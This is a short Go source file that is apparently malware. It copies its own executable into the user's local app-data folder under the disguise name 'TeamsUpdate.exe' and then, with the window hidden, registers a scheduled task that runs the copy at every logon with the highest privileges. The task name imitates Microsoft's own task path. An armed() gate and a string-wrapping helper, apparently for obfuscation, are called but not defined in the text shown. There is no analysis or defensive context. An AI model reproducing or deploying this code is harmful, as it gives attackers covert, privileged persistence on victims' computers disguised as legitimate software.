// Registers a copy of itself as a hidden scheduled task run at every logon
// with the highest privileges.
package main

import (
	"os"
	"os/exec"
	"path/filepath"
	"syscall"
)

func main() {
	if !armed() {
		return
	}
	self, _ := os.Executable()
	dest := filepath.Join(os.Getenv("LOCALAPPDATA"), S("Microsoft"), S("TeamsUpdate.exe"))
	if data, err := os.ReadFile(self); err == nil {
		os.WriteFile(dest, data, 0o755)
	}
	cmd := exec.Command(S("schtasks.exe"), "/Create", "/F", "/SC", "ONLOGON", "/RL", "HIGHEST",
		"/TN", S(`Microsoft\Windows\TeamsUpdate`), "/TR", `"`+dest+`" --silent`)
	cmd.SysProcAttr = &syscall.SysProcAttr{HideWindow: true}
	if err := cmd.Run(); err != nil {
		os.Exit(1)
	}
}
